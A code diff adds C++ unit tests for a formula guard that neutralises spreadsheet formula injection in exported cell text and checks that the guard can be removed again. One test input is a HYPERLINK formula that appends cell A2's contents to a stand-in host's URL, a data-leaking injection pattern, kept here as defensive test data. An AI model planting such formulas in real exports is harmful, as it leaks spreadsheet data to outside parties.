@@ -357,5 +357,46 @@ TEST_P(JsonString, IsEscapedAndValidUtf8) {
 INSTANTIATE_TEST_SUITE_P(Cases, JsonString, ::testing::ValuesIn(kJsonCases),
                          [](const auto& param) { return std::string(param.param.name); });
 
+struct GuardCase {
+  std::string text;
+  std::string written;
+};
+
+void PrintTo(const GuardCase& row, std::ostream* out) {
+  *out << row.text;
+}
+
+const GuardCase kGuardCases[] = {
+    {"=HYPERLINK(\"http://x?\"&A2,\"click\")", "'=HYPERLINK(\"http://x?\"&A2,\"click\")"},
+    {"+1+2", "'+1+2"},
+    {"-cmd", "'-cmd"},
+    {"@SUM(A1)", "'@SUM(A1)"},
+    {"\t=1", "'\t=1"},
+    {"\r=1", "'\r=1"},
+    // Numbers, signed or not, are never guarded.
+    {"-5", "-5"},
+    {"+1,5E2", "+1,5E2"},
+    {"-12.345,5", "-12.345,5"},
+    {"-", "'-"},
+    {"-1E", "'-1E"},
+    // Quotes before a formula get one more, so that taking the guard off gives them back.
+    {"'=1", "''=1"},
+    {"''+x", "'''+x"},
+    {"'plain", "'plain"},
+    {"'", "'"},
+    {"5 = 5", "5 = 5"},
+    {"", ""},
+};
+
+class FormulaGuard : public ::testing::TestWithParam<GuardCase> {};
+
+TEST_P(FormulaGuard, IsWrittenAndTakenOffAgain) {
+  const GuardCase& test = GetParam();
+  EXPECT_EQ(FormulaGuarded(test.text), test.written);
+  EXPECT_EQ(FormulaUnguarded(test.written), test.text);
+}
+
+INSTANTIATE_TEST_SUITE_P(Cases, FormulaGuard, ::testing::ValuesIn(kGuardCases));
+
 }  // namespace
 }  // namespace orbelin::cli
